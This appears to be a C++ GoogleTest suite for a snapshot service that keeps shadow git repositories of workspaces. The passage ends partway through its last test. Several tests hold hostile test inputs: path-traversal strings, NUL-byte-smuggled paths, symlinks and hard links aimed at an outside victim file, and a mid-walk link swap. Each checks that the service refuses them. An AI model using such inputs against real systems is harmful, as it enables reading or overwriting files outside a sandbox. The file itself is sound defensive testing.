// The snapshot service on real folders: shadow repositories in a scratch
// temporary directory, workspaces in a scratch allowed root, and the git
// command line as the reference for what the repositories hold.
#include <fmt/format.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <boost/asio/co_spawn.hpp>
#include <boost/asio/io_context.hpp>
#include <boost/asio/use_future.hpp>
#include <cerrno>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <functional>
#include <future>
#include <optional>
#include <set>
#include <string>
#include <thread>
#include <vector>

#include "base/testing.h"
#include "quroui_file/repo_format.h"
#include "quroui_file/shadow_repo.h"
#include "quroui_file/snapshot_service.h"
#include "support/git_cli.h"
#include "support/refused_folder.h"
#include "support/temp_dir.h"

namespace quroui::file {
namespace {

namespace fs = std::filesystem;
using Op = FileChangeOperation;
using Baseline = FileResult<std::optional<std::string>>;
using testkit::run_git;
using testkit::TempDir;

void write_bytes(const fs::path& path, std::string_view bytes) {
  fs::create_directories(path.parent_path());
  std::ofstream(path, std::ios::binary | std::ios::trunc) << bytes;
}

std::string read_bytes(const fs::path& path) {
  std::ifstream in(path, std::ios::binary);
  return std::string(std::istreambuf_iterator<char>(in), {});
}

template <class T>
T run(base::Task<T> task) {
  return base::testing::run_task(std::move(task));
}

// A baseline as text, copied out of where it was read.
Baseline baseline_of(base::Task<FileResult<std::optional<BaselineText>>> task) {
  auto got = run(std::move(task));
  if (!got) return std::unexpected(std::move(got.error()));
  if (!*got) return std::nullopt;
  return std::string((*got)->text);
}

class OwnedWorkspaces : public IKnownWorkspaces {
 public:
  explicit OwnedWorkspaces(std::string owned) : owned_(std::move(owned)) {}
  base::Task<bool> is_conversation_workspace(std::vector<std::string> paths) const override {
    for (const auto& p : paths) {
      if (p == owned_) co_return true;
    }
    co_return false;
  }

 private:
  std::string owned_;
};

class SnapshotServiceTest : public testing::Test {
 protected:
  SnapshotServiceTest()
      : root_dir_("snapshot-root"),
        tmp_dir_("snapshot-tmp"),
        outside_dir_("snapshot-outside"),
        root_(fs::canonical(root_dir_.path())),
        tmp_(fs::canonical(tmp_dir_.path())),
        outside_(fs::canonical(outside_dir_.path())),
        ws_(root_ / "ws") {
    write_bytes(ws_ / "f.txt", "one\n");
    write_bytes(ws_ / "sub/g.txt", "gee\n");
    write_bytes(ws_ / "node_modules/pkg/index.js", "module\n");
    write_bytes(ws_ / ".env", "SECRET=1\n");
    write_bytes(outside_ / "victim.txt", "keep me\n");
  }

  std::shared_ptr<SnapshotService> make_service(
      std::shared_ptr<const IKnownWorkspaces> known = nullptr) {
    return std::make_shared<SnapshotService>(SnapshotServiceOptions{
        .allowed_roots = {root_}, .known_workspaces = std::move(known), .temp_dir = tmp_});
  }

  // A new repository on branch "main" with everything in `repo` (that its
  // ignore rules let in) committed.
  static bool commit_all(const fs::path& repo) {
    return run_git(repo, {"init", "-q", "-b", "main"}).status == 0 &&
           run_git(repo, {"add", "."}).status == 0 &&
           run_git(repo, {"commit", "-q", "-m", "first"}).status == 0;
  }

  std::string ws() const { return ws_.string(); }
  fs::path shadow_of(const fs::path& workspace) const {
    return shadow::temp_repo_path(tmp_, path_text(workspace));
  }
  FileChangeInfo change(const std::string& rel, Op op) const {
    return FileChangeInfo{ws_.string() + "/" + rel, rel, op};
  }

  TempDir root_dir_;
  TempDir tmp_dir_;
  TempDir outside_dir_;
  fs::path root_;
  fs::path tmp_;
  fs::path outside_;
  fs::path ws_;
  std::shared_ptr<SnapshotService> service_ = make_service();
};

TEST_F(SnapshotServiceTest, BaselineEditStageUnstageDiscard) {
  auto info = run(service_->init(ws()));
  ASSERT_TRUE(info) << info.error().message();
  EXPECT_EQ(*info, (SnapshotInfo{std::nullopt, SnapshotMode::Snapshot}));

  const fs::path shadow_dir = shadow_of(ws_);
  EXPECT_TRUE(shadow_dir.filename().string().starts_with("quroui-snapshot-"));
  EXPECT_EQ(shadow_dir.filename().string().size(), std::string("quroui-snapshot-").size() + 16);
  struct stat st {};
  ASSERT_EQ(::lstat(shadow_dir.c_str(), &st), 0);
  EXPECT_TRUE(S_ISDIR(st.st_mode));
  EXPECT_EQ(st.st_mode & 07777, 0700u);
  EXPECT_EQ(read_bytes(shadow_dir / ".git/info/exclude"), std::string(shadow::kShadowExclude));
  EXPECT_EQ(shadow::kShadowExclude.size(), 120u);
  EXPECT_EQ(run_git(shadow_dir, {"log", "--format=%an %s"}).out, "quroui Initial snapshot\n");
  // The dependency folder and the secrets file never enter the baseline.
  EXPECT_EQ(run_git(shadow_dir, {"ls-files"}).out, "f.txt\nsub/g.txt\n");

  EXPECT_EQ(run(service_->compare(ws())), CompareResult{});

  write_bytes(ws_ / "f.txt", "two\n");
  EXPECT_EQ(run(service_->compare(ws())), (CompareResult{{}, {change("f.txt", Op::Modify)}}));
  EXPECT_EQ(run_git(shadow_dir, {"status", "--porcelain"}).out, " M f.txt\n");

  ASSERT_TRUE(run(service_->stage_file(ws(), "f.txt")));
  EXPECT_EQ(run(service_->compare(ws())), (CompareResult{{change("f.txt", Op::Modify)}, {}}));
  EXPECT_EQ(run_git(shadow_dir, {"status", "--porcelain"}).out, "M  f.txt\n");

  ASSERT_TRUE(run(service_->unstage_file(ws(), "f.txt")));
  EXPECT_EQ(run(service_->compare(ws())), (CompareResult{{}, {change("f.txt", Op::Modify)}}));

  // A second init keeps the baseline: the edit still shows.
  EXPECT_EQ(run(service_->init(ws())), *info);
  EXPECT_EQ(run(service_->compare(ws())), (CompareResult{{}, {change("f.txt", Op::Modify)}}));
  EXPECT_EQ(baseline_of(service_->get_baseline_content(ws(), "f.txt")), Baseline("one\n"));

  ASSERT_TRUE(run(service_->discard_file(ws(), "f.txt", Op::Modify)));
  EXPECT_EQ(read_bytes(ws_ / "f.txt"), "one\n");
  fs::remove(ws_ / "sub/g.txt");
  ASSERT_TRUE(run(service_->discard_file(ws(), "sub/g.txt", Op::Delete)));
  EXPECT_EQ(read_bytes(ws_ / "sub/g.txt"), "gee\n");
  EXPECT_EQ(run(service_->compare(ws())), CompareResult{});
  EXPECT_EQ(run(service_->get_branches(ws()))->size(), 1u);
}

TEST_F(SnapshotServiceTest, ChangesAreReportedAsTheStatusListGivesThem) {
  struct Case {
    const char* name;
    std::function<void(SnapshotService&, const std::string&, const fs::path&)> act;
    std::vector<std::pair<std::string, Op>> staged;
    std::vector<std::pair<std::string, Op>> unstaged;
  };
  const std::vector<Case> cases = {
      {"a new file in a new folder is its own entry",
       [](auto&, auto&, const fs::path& w) { write_bytes(w / "new/deep/a.txt", "a"); },
       {},
       {{"new/deep/a.txt", Op::Create}}},
      {"a rename is a delete and a create",
       [](auto&, auto&, const fs::path& w) { fs::rename(w / "f.txt", w / "h.txt"); },
       {},
       {{"f.txt", Op::Delete}, {"h.txt", Op::Create}}},
      {"staged then edited again is in both lists",
       [](SnapshotService& s, const std::string& ws, const fs::path& w) {
         write_bytes(w / "f.txt", "two\n");
         ASSERT_TRUE(run(s.stage_file(ws, "f.txt")));
         write_bytes(w / "f.txt", "three\n");
       },
       {{"f.txt", Op::Modify}},
       {{"f.txt", Op::Modify}}},
      {"staging a file that is gone stages its deletion",
       [](SnapshotService& s, const std::string& ws, const fs::path& w) {
         fs::remove(w / "f.txt");
         ASSERT_TRUE(run(s.stage_file(ws, "f.txt")));
       },
       {{"f.txt", Op::Delete}},
       {}},
      {"stage-all takes new, modified and deleted files, not ignored ones",
       [](SnapshotService& s, const std::string& ws, const fs::path& w) {
         fs::remove(w / "sub/g.txt");
         write_bytes(w / "f.txt", "two\n");
         write_bytes(w / "n.txt", "n");
         write_bytes(w / "node_modules/other.js", "x");
         ASSERT_TRUE(run(s.stage_all(ws)));
       },
       {{"f.txt", Op::Modify}, {"n.txt", Op::Create}, {"sub/g.txt", Op::Delete}},
       {}},
      {"unstage-all returns the index to the baseline",
       [](SnapshotService& s, const std::string& ws, const fs::path& w) {
         write_bytes(w / "f.txt", "two\n");
         write_bytes(w / "n.txt", "n");
         ASSERT_TRUE(run(s.stage_all(ws)));
         ASSERT_TRUE(run(s.unstage_all(ws)));
       },
       {},
       {{"f.txt", Op::Modify}, {"n.txt", Op::Create}}},
      {"a created file staged, then discarded, keeps its index entry",
       [](SnapshotService& s, const std::string& ws, const fs::path& w) {
         write_bytes(w / "n.txt", "n");
         ASSERT_TRUE(run(s.stage_file(ws, "n.txt")));
         ASSERT_TRUE(run(s.discard_file(ws, "n.txt", Op::Create)));
         EXPECT_FALSE(fs::exists(w / "n.txt"));
       },
       {{"n.txt", Op::Create}},
       {{"n.txt", Op::Delete}}},
      {"a created file staged, then reset, leaves no trace",
       [](SnapshotService& s, const std::string& ws, const fs::path& w) {
         write_bytes(w / "n.txt", "n");
         ASSERT_TRUE(run(s.stage_file(ws, "n.txt")));
         ASSERT_TRUE(run(s.reset_file(ws, "n.txt", Op::Create)));
         EXPECT_FALSE(fs::exists(w / "n.txt"));
       },
       {},
       {}},
      {"a staged edit reset goes back to the baseline",
       [](SnapshotService& s, const std::string& ws, const fs::path& w) {
         write_bytes(w / "f.txt", "two\n");
         ASSERT_TRUE(run(s.stage_file(ws, "f.txt")));
         ASSERT_TRUE(run(s.reset_file(ws, "f.txt", Op::Modify)));
         EXPECT_EQ(read_bytes(w / "f.txt"), "one\n");
       },
       {},
       {}},
      {"discarding a created file that is already gone succeeds",
       [](SnapshotService& s, const std::string& ws, const fs::path&) {
         ASSERT_TRUE(run(s.discard_file(ws, "never.txt", Op::Create)));
       },
       {},
       {}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    fs::remove_all(ws_);
    write_bytes(ws_ / "f.txt", "one\n");
    write_bytes(ws_ / "sub/g.txt", "gee\n");
    write_bytes(ws_ / "node_modules/pkg/index.js", "module\n");
    auto service = make_service();
    ASSERT_TRUE(run(service->init(ws())));
    c.act(*service, ws(), ws_);
    CompareResult expected;
    for (const auto& [rel, op] : c.staged) expected.staged.push_back(change(rel, op));
    for (const auto& [rel, op] : c.unstaged) expected.unstaged.push_back(change(rel, op));
    EXPECT_EQ(run(service->compare(ws())), expected);
  }
}

TEST_F(SnapshotServiceTest, BaselineContent) {
  write_bytes(ws_ / "bin.dat", "ok \xff\xfe");
  ASSERT_TRUE(run(service_->init(ws())));
  write_bytes(ws_ / "later.txt", "later");
  write_bytes(ws_ / "f.txt", "edited");
  struct Case {
    const char* path;
    std::optional<std::string> content;
  };
  for (const Case& c : std::vector<Case>{{"f.txt", "one\n"},
                                         {"sub/g.txt", "gee\n"},
                                         {"later.txt", std::nullopt},
                                         {"bin.dat", std::nullopt},
                                         {"missing.txt", std::nullopt},
                                         {".env", std::nullopt}}) {
    SCOPED_TRACE(c.path);
    EXPECT_EQ(baseline_of(service_->get_baseline_content(ws(), c.path)), Baseline(c.content));
  }
  auto folder = baseline_of(service_->get_baseline_content(ws(), "sub"));
  ASSERT_FALSE(folder);
  EXPECT_EQ(folder.error().kind(), FileError::Kind::Internal);
}

// The baseline holds what `git add -A` takes from the same tree, entry for
// entry (mode, object, path): executable bits, links to files, folders and
// nothing, ignored and excluded files left out, a FIFO skipped. With a rule
// file that converts line endings, the converted bytes.
TEST_F(SnapshotServiceTest, TheBaselineIsWhatGitAddTakes) {
  struct Case {
    const char* name;
    const char* attributes;  // nullptr: no rule file
  };
  for (const Case& c : {Case{"no rule file", nullptr}, Case{"line endings", "*.txt text\n"}}) {
    SCOPED_TRACE(c.name);
    const fs::path ref = outside_ / c.name;
    for (const fs::path& tree : {ws_, ref}) {
      write_bytes(tree / "f.txt", "one\n");
      write_bytes(tree / "sub/g.txt", "gee\n");
      write_bytes(tree / "sub/deep/h.txt", "aitch\n");
      // Blobs written once for many files, an empty one, and one past the
      // size read whole.
      write_bytes(tree / "copy/f.txt", "one\n");
      write_bytes(tree / "copy/again.txt", "one\n");
      write_bytes(tree / "empty.txt", "");
      write_bytes(tree / "copy/empty.txt", "");
      write_bytes(tree / "big.bin", std::string((1 << 20) + 3, 'b'));
      write_bytes(tree / "node_modules/pkg/index.js", "module\n");
      write_bytes(tree / "crlf.txt", "a\r\nb\r\n");
      write_bytes(tree / "run.sh", "#!/bin/sh\n");
      fs::permissions(tree / "run.sh", fs::perms::owner_all | fs::perms::group_read);
      write_bytes(tree / ".gitignore", "*.log\nbuild/\n");
      write_bytes(tree / "debug.log", "noise\n");
      write_bytes(tree / "build/out.o", "obj\n");
      if (c.attributes != nullptr) write_bytes(tree / ".gitattributes", c.attributes);
      for (const auto& [link, target] :
           {std::pair{"to-f", "f.txt"}, std::pair{"to-sub", "sub"}, std::pair{"gone", "nowhere"}}) {
        fs::remove(tree / link);
        fs::create_symlink(target, tree / link);
      }
      ASSERT_EQ(::mkfifo((tree / "pipe").c_str(), 0600), 0);
    }
    ASSERT_TRUE(run(service_->init(ws())));
    ASSERT_EQ(run_git(ref, {"init", "-q"}).status, 0);
    write_bytes(ref / ".git/info/exclude", std::string(shadow::kShadowExclude));
    ASSERT_EQ(run_git(ref, {"add", "-A"}).status, 0);
    ASSERT_EQ(run_git(ref, {"commit", "-q", "-m", "ref"}).status, 0);
    const auto expected = run_git(ref, {"ls-tree", "-r", "HEAD"});
    ASSERT_EQ(expected.status, 0);
    EXPECT_NE(expected.out.find("100755 blob"), std::string::npos);
    EXPECT_NE(expected.out.find("120000 blob"), std::string::npos);
    EXPECT_EQ(run_git(shadow_of(ws_), {"ls-tree", "-r", "HEAD"}).out, expected.out);
    ASSERT_TRUE(run(service_->dispose(ws())));
    fs::remove(ws_ / "pipe");
  }
}

// A folder or a file swapped for a link to somewhere else after the walk
// listed it never brings that place's bytes into the baseline.
TEST_F(SnapshotServiceTest, AnEntrySwappedForALinkAfterTheWalkBringsNothingFromOutside) {
  struct Case {
    const char* name;
    fs::path swapped;  // in the work tree
    fs::path target;   // outside it
  };
  write_bytes(outside_ / "elsewhere/secret.txt", "OUTSIDE SECRET\n");
  for (const Case& c : {Case{"folder", "private", outside_ / "elsewhere"},
                        Case{"file", "private/secret.txt", outside_ / "elsewhere/secret.txt"}}) {
    SCOPED_TRACE(c.name);
    write_bytes(ws_ / "kept.txt", "kept\n");
    write_bytes(ws_ / "private/secret.txt", "inside\n");
    bool swapped = false;
    shadow::set_baseline_walk_hook_for_testing([&] {
      fs::rename(ws_ / c.swapped, ws_ / "moved-away");
      fs::create_symlink(c.target, ws_ / c.swapped);
      swapped = true;
    });
    const auto init = run(service_->init(ws()));
    shadow::set_baseline_walk_hook_for_testing(nullptr);
    ASSERT_TRUE(init);
    ASSERT_TRUE(swapped);
    const fs::path shadow = shadow_of(ws_);
    EXPECT_EQ(run_git(shadow, {"grep", "-q", "OUTSIDE", "HEAD"}).status, 1);
    const std::string listed = run_git(shadow, {"ls-tree", "-r", "HEAD"}).out;
    EXPECT_NE(listed.find("kept.txt\n"), std::string::npos) << listed;
    EXPECT_NE(listed.find("120000 blob"), std::string::npos) << listed;
    ASSERT_TRUE(run(service_->dispose(ws())));
    fs::remove(ws_ / c.swapped);
    fs::remove_all(ws_ / "moved-away");
    fs::remove_all(ws_ / "private");
  }
}

// A folder named ".git" in another case is left out as ".git" is, rather
// than failing the whole baseline (the index refuses such a path).
TEST_F(SnapshotServiceTest, AGitFolderInAnyCaseIsLeftOutOfTheBaseline) {
  write_bytes(ws_ / "kept.txt", "kept\n");
  write_bytes(ws_ / ".GIT/config", "[core]\n");
  write_bytes(ws_ / "sub/.Git/HEAD", "ref\n");
  ASSERT_TRUE(run(service_->init(ws())));
  const std::string listed = run_git(shadow_of(ws_), {"ls-tree", "-r", "--name-only", "HEAD"}).out;
  EXPECT_NE(listed.find("kept.txt\n"), std::string::npos) << listed;
  EXPECT_EQ(listed.find(".GIT"), std::string::npos) << listed;
  EXPECT_EQ(listed.find(".Git"), std::string::npos) << listed;
}

TEST_F(SnapshotServiceTest, OperationsNeedAnInitialisedWorkspace) {
  const std::string text = ws() + "/";
  ASSERT_TRUE(run(service_->init(ws())));  // another text for the same folder
  std::vector<std::function<FileError()>> calls = {
      [&] { return run(service_->get_info(text)).error(); },
      [&] { return run(service_->compare(text)).error(); },
      [&] { return baseline_of(service_->get_baseline_content(text, "f.txt")).error(); },
      [&] { return run(service_->stage_file(text, "f.txt")).error(); },
      [&] { return run(service_->stage_all(text)).error(); },
      [&] { return run(service_->unstage_file(text, "f.txt")).error(); },
      [&] { return run(service_->unstage_all(text)).error(); },
      [&] { return run(service_->discard_file(text, "f.txt", Op::Modify)).error(); },
      [&] { return run(service_->reset_file(text, "f.txt", Op::Modify)).error(); },
      [&] { return run(service_->get_branches(text)).error(); },
  };
  for (const auto& call : calls) {
    EXPECT_EQ(call(), FileError::BadRequest("Workspace not initialized: " + text));
  }
  EXPECT_TRUE(run(service_->dispose(text)));
}

// Another text of a folder already initialised (a trailing slash, a link
// to it) shares its baseline instead of taking a new one under it, and
// disposing of one text leaves the other's baseline in place.
TEST_F(SnapshotServiceTest, AnotherTextOfAKnownFolderSharesItsBaseline) {
  const fs::path link = root_ / "ws-link";
  fs::create_directory_symlink(ws_, link);
  ASSERT_TRUE(run(service_->init(ws())));
  write_bytes(ws_ / "f.txt", "edited");
  const CompareResult edited{{}, {change("f.txt", Op::Modify)}};
  for (const std::string& other : {ws() + "/", link.string()}) {
    SCOPED_TRACE(other);
    ASSERT_TRUE(run(service_->init(other)));
    EXPECT_EQ(run(service_->compare(other)), edited);
    EXPECT_EQ(run(service_->compare(ws())), edited);
    ASSERT_TRUE(run(service_->dispose(other)));
    EXPECT_EQ(run(service_->compare(ws())), edited);
  }
  ASSERT_TRUE(run(service_->dispose(ws())));
  EXPECT_FALSE(fs::exists(shadow_of(ws_)));
}

TEST_F(SnapshotServiceTest, InitAdmitsOnlyExistingWorkspacesInsideTheRootsOrOwned) {
  const std::string missing = (root_ / "nope").string();
  EXPECT_EQ(run(service_->init(missing)).error(),
            FileError::NotFound("Workspace not found: " + missing));
  EXPECT_EQ(run(service_->compare(missing)).error().kind(), FileError::Kind::BadRequest);

  auto outside = run(service_->init(outside_.string()));
  ASSERT_FALSE(outside);
  EXPECT_EQ(outside.error().kind(), FileError::Kind::PathOutsideSandbox);
  EXPECT_FALSE(fs::exists(shadow_of(outside_)));
  EXPECT_EQ(run(service_->compare(outside_.string())).error().kind(), FileError::Kind::BadRequest);
  // Through a link inside the root, the folder is still outside.
  fs::create_directory_symlink(outside_, root_ / "to-outside");
  EXPECT_EQ(run(service_->init((root_ / "to-outside").string())).error().kind(),
            FileError::Kind::PathOutsideSandbox);
  EXPECT_FALSE(fs::exists(shadow_of(outside_)));

  // A conversation's own workspace is admitted wherever it lies.
  auto owning = make_service(std::make_shared<OwnedWorkspaces>(outside_.string()));
  auto info = run(owning->init(outside_.string()));
  ASSERT_TRUE(info) << info.error().message();
  EXPECT_TRUE(fs::is_directory(shadow_of(outside_)));
}

TEST_F(SnapshotServiceTest, DiscardNeverReachesOutsideTheWorkspace) {
  write_bytes(ws_ / "inside.txt", "in");
  ASSERT_TRUE(run(service_->init(ws())));
  fs::create_directory_symlink(outside_, ws_ / "linked");
  fs::create_symlink(outside_ / "victim.txt", ws_ / "victim-link");
  const std::string absolute_victim = (outside_ / "victim.txt").string();
  struct Case {
    std::string path;
    Op op;
  };
  const std::vector<Case> refused = {
      {"../../" + outside_.filename().string() + "/victim.txt", Op::Create},
      {"linked/victim.txt", Op::Create},
      {absolute_victim, Op::Create},
      {"sub/../../ws/inside.txt", Op::Create},
      {"linked/victim.txt", Op::Modify},
      {"linked/victim.txt", Op::Delete},
      {"../x", Op::Modify},
      {std::string("inside.txt\0/x", 12), Op::Create},
  };
  for (const bool reset : {false, true}) {
    for (const Case& c : refused) {
      SCOPED_TRACE(c.path + (reset ? " (reset)" : " (discard)"));
      auto result = reset ? run(service_->reset_file(ws(), c.path, c.op))
                          : run(service_->discard_file(ws(), c.path, c.op));
      ASSERT_FALSE(result);
      EXPECT_EQ(result.error().kind(), FileError::Kind::BadRequest);
      EXPECT_EQ(read_bytes(outside_ / "victim.txt"), "keep me\n");
      EXPECT_TRUE(fs::exists(ws_ / "inside.txt"));
    }
  }
  // A link created in the workspace is deleted itself, never what it names.
  ASSERT_TRUE(run(service_->discard_file(ws(), "victim-link", Op::Create)));
  EXPECT_FALSE(fs::is_symlink(ws_ / "victim-link"));
  EXPECT_EQ(read_bytes(outside_ / "victim.txt"), "keep me\n");
}

// The id git gives `bytes` as a blob, computed by git itself.
std::string blob_id(const fs::path& file) {
  std::string out = run_git(file.parent_path(), {"hash-object", file.string()}).out;
  while (!out.empty() && out.back() == '\n') out.pop_back();
  return out;
}

TEST_F(SnapshotServiceTest, FileOperationsRefusePathsBeyondALinkOrOutsideTheWorkspace) {
  ASSERT_TRUE(run(service_->init(ws())));
  fs::create_directory_symlink(outside_, ws_ / "ld");
  // A link that stays inside is refused too, as git refuses it.
  fs::create_directory_symlink(ws_ / "sub", ws_ / "inner");
  const fs::path shadow_dir = shadow_of(ws_);
  const std::string victim_blob = blob_id(outside_ / "victim.txt");
  ASSERT_EQ(victim_blob.size(), 40u);
  const std::string files_before = run_git(shadow_dir, {"ls-files", "-s"}).out;

  const std::string absolute_victim = (outside_ / "victim.txt").string();
  const std::string nul_path("f.txt\0/../../victim.txt", 23);
  struct Case {
    std::string path;
    std::string message;
  };
  const std::vector<Case> cases = {
      {"ld/victim.txt", "Path is beyond a symbolic link: ld/victim.txt"},
      {"./ld/victim.txt", "Path is beyond a symbolic link: ./ld/victim.txt"},
      {(ws_ / "ld/victim.txt").string(),
       "Path is beyond a symbolic link: " + (ws_ / "ld/victim.txt").string()},
      {"ld/missing/x.txt", "Path is beyond a symbolic link: ld/missing/x.txt"},
      {"inner/g.txt", "Path is beyond a symbolic link: inner/g.txt"},
      {absolute_victim, "Path is outside the workspace: " + absolute_victim},
      {"../" + outside_.filename().string() + "/victim.txt",
       "Path is outside the workspace: ../" + outside_.filename().string() + "/victim.txt"},
      {nul_path, "cannot resolve path 'f.txt\\0/../../victim.txt': Invalid argument (os error 22)"},
  };
  const std::vector<std::pair<std::string, std::function<FileResult<void>(const std::string&)>>>
      operations = {
          {"stage", [&](const std::string& p) { return run(service_->stage_file(ws(), p)); }},
          {"unstage", [&](const std::string& p) { return run(service_->unstage_file(ws(), p)); }},
          {"baseline",
           [&](const std::string& p) -> FileResult<void> {
             auto got = baseline_of(service_->get_baseline_content(ws(), p));
             if (!got) return std::unexpected(got.error());
             return {};
           }},
          {"discard",
           [&](const std::string& p) { return run(service_->discard_file(ws(), p, Op::Modify)); }},
          {"reset",
           [&](const std::string& p) { return run(service_->reset_file(ws(), p, Op::Delete)); }},
      };
  for (const auto& [name, operation] : operations) {
    for (const Case& c : cases) {
      SCOPED_TRACE(name + " " + c.path);
      auto result = operation(c.path);
      ASSERT_FALSE(result);
      EXPECT_EQ(result.error().kind(), FileError::Kind::BadRequest);
      EXPECT_EQ(result.error().message(), c.message);
    }
  }
  EXPECT_NE(run_git(shadow_dir, {"cat-file", "-e", victim_blob}).status, 0)
      << "the outside file's bytes were read into the shadow repository";
  EXPECT_EQ(run_git(shadow_dir, {"ls-files", "-s"}).out, files_before);
  EXPECT_EQ(read_bytes(outside_ / "victim.txt"), "keep me\n");
}

TEST_F(SnapshotServiceTest, StagingStillTakesDeletionsLinksAndPathsInsideTheWorkspace) {
  ASSERT_TRUE(run(service_->init(ws())));
  const fs::path shadow_dir = shadow_of(ws_);
  // A deleted file, named through a folder that is gone too.
  fs::remove_all(ws_ / "sub");
  ASSERT_TRUE(run(service_->stage_file(ws(), "sub/g.txt")));
  // The final component may be a link: git stores the link, not its target.
  fs::create_symlink(outside_ / "victim.txt", ws_ / "to-victim");
  ASSERT_TRUE(run(service_->stage_file(ws(), "to-victim")));
  // An absolute path inside the workspace stands for its relative form.
  write_bytes(ws_ / "f.txt", "two\n");
  ASSERT_TRUE(run(service_->stage_file(ws(), (ws_ / "f.txt").string())));
  EXPECT_EQ(run_git(shadow_dir, {"status", "--porcelain"}).out,
            "M  f.txt\nD  sub/g.txt\nA  to-victim\n");
  const std::string entry = run_git(shadow_dir, {"ls-files", "-s", "to-victim"}).out;
  EXPECT_TRUE(entry.starts_with("120000 ")) << entry;
  EXPECT_NE(run_git(shadow_dir, {"cat-file", "-e", blob_id(outside_ / "victim.txt")}).status, 0);

  ASSERT_TRUE(run(service_->unstage_file(ws(), "sub/g.txt")));
  ASSERT_TRUE(run(service_->unstage_file(ws(), "./f.txt")));
  EXPECT_EQ(run_git(shadow_dir, {"status", "--porcelain"}).out,
            " M f.txt\n D sub/g.txt\nA  to-victim\n");
  EXPECT_EQ(baseline_of(service_->get_baseline_content(ws(), (ws_ / "sub/g.txt").string())),
            Baseline("gee\n"));
}

// What stands at a restored path is replaced, never written into: a link
// to a file outside, and a file that shares its inode with one outside (a
// hard link), in both modes; the file and its index entry end as HEAD's, as
// `git checkout HEAD -- f.txt` leaves them.
TEST_F(SnapshotServiceTest, DiscardAndResetReplaceALinkOrAHardLink) {
  const fs::path repo = root_ / "repo";
  write_bytes(repo / "f.txt", "one\n");
  ASSERT_TRUE(commit_all(repo));
  ASSERT_TRUE(run(service_->init(ws())));
  ASSERT_TRUE(run(service_->init(repo.string())));
  const std::vector<std::pair<fs::path, fs::path>> workspaces = {{ws_, shadow_of(ws_)},
                                                                 {repo, repo}};
  for (const auto& [workspace, git_dir] : workspaces) {
    for (const bool hard : {false, true}) {
      for (const bool reset : {false, true}) {
        SCOPED_TRACE(workspace.string() + (hard ? " hard" : " symbolic") +
                     (reset ? " reset" : " discard"));
        fs::remove(workspace / "f.txt");
        if (hard) {
          fs::create_hard_link(outside_ / "victim.txt", workspace / "f.txt");
        } else {
          fs::create_symlink(outside_ / "victim.txt", workspace / "f.txt");
        }
        ASSERT_TRUE(run(service_->stage_file(workspace.string(), "f.txt")));
        auto done = reset ? run(service_->reset_file(workspace.string(), "f.txt", Op::Modify))
                          : run(service_->discard_file(workspace.string(), "f.txt", Op::Modify));
        ASSERT_TRUE(done) << done.error().message();
        EXPECT_EQ(read_bytes(outside_ / "victim.txt"), "keep me\n");
        EXPECT_EQ(fs::symlink_status(workspace / "f.txt").type(), fs::file_type::regular);
        EXPECT_EQ(fs::hard_link_count(workspace / "f.txt"), 1u);
        EXPECT_EQ(read_bytes(workspace / "f.txt"), "one\n");
        EXPECT_EQ(run_git(git_dir, {"status", "--porcelain"}).out, "");
      }
    }
  }
}

TEST_F(SnapshotServiceTest, DisposeDeletesTheShadowFolderAndInitTakesANewBaseline) {
  ASSERT_TRUE(run(service_->init(ws())));
  write_bytes(ws_ / "f.txt", "two\n");
  ASSERT_TRUE(run(service_->dispose(ws())));
  EXPECT_FALSE(fs::exists(shadow_of(ws_)));
  EXPECT_TRUE(run(service_->dispose(ws())));
  EXPECT_EQ(run(service_->compare(ws())).error().kind(), FileError::Kind::BadRequest);
  ASSERT_TRUE(run(service_->init(ws())));
  EXPECT_EQ(run(service_->compare(ws())), CompareResult{});
  EXPECT_EQ(baseline_of(service_->get_baseline_content(ws(), "f.txt")), Baseline("two\n"));

  // A restart forgets the map, not the folder: the next init rebuilds it.
  write_bytes(ws_ / "f.txt", "three\n");
  auto restarted = make_service();
  ASSERT_TRUE(run(restarted->init(ws())));
  EXPECT_EQ(run(restarted->compare(ws())), CompareResult{});
}

TEST_F(SnapshotServiceTest, AShadowFolderThatIsNotOursIsNeverUsedOrRemoved) {
  fs::create_directory(outside_ / "planted");
  write_bytes(outside_ / "planted/keep.txt", "k");
  struct Case {
    const char* name;
    std::function<void(const fs::path&)> plant;
  };
  std::vector<Case> cases = {
      {"a link", [&](const fs::path& p) { fs::create_directory_symlink(outside_ / "planted", p); }},
      {"a file", [&](const fs::path& p) { write_bytes(p, "x"); }},
  };
  if (::geteuid() == 0) {
    cases.push_back({"another user's folder", [](const fs::path& p) {
                       fs::create_directory(p);
                       write_bytes(p / "theirs.txt", "t");
                       ASSERT_EQ(::chown(p.c_str(), 65534, 65534), 0);
                     }});
  }
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const fs::path shadow_dir = shadow_of(ws_);
    fs::remove_all(shadow_dir);
    fs::create_directories(shadow_dir.parent_path());
    c.plant(shadow_dir);
    auto service = make_service();
    auto info = run(service->init(ws()));
    ASSERT_FALSE(info);
    EXPECT_EQ(info.error(),
              FileError::Refused("Failed to clean up existing snapshot dir " +
                                 shadow_dir.string() +
                                 ": not a folder of this user's; refusing to use it"));
    EXPECT_TRUE(fs::exists(fs::symlink_status(shadow_dir)));
    EXPECT_TRUE(fs::exists(outside_ / "planted/keep.txt"));
    EXPECT_FALSE(fs::exists(outside_ / "planted/.git"));

    // Swapped in after init: every later operation and dispose refuse it.
    fs::remove_all(shadow_dir);
    ASSERT_TRUE(run(service->init(ws())));
    fs::remove_all(shadow_dir);
    c.plant(shadow_dir);
    EXPECT_EQ(run(service->compare(ws())).error().kind(), FileError::Kind::Refused);
    EXPECT_EQ(run(service->dispose(ws())).error().kind(), FileError::Kind::Refused);
    EXPECT_TRUE(fs::exists(fs::symlink_status(shadow_dir)));
    EXPECT_TRUE(fs::exists(outside_ / "planted/keep.txt"));
    fs::remove_all(shadow_dir);
  }
}

// Shadow folders live in the server's private temporary folder, which only
// the user may write: another user who makes that folder first gets no
// snapshot made or read there, and the answer names the folder.
TEST_F(SnapshotServiceTest, ShadowFoldersAreInAFolderNoOtherUserCanTake) {
  ASSERT_TRUE(run(service_->init(ws())));
  const fs::path parent = shadow_of(ws_).parent_path();
  EXPECT_EQ(parent, tmp_ / "quroui");
  struct stat st {};
  ASSERT_EQ(::lstat(parent.c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 07777, 0700u);
  EXPECT_EQ(st.st_uid, ::geteuid());
  ASSERT_TRUE(run(service_->dispose(ws())));

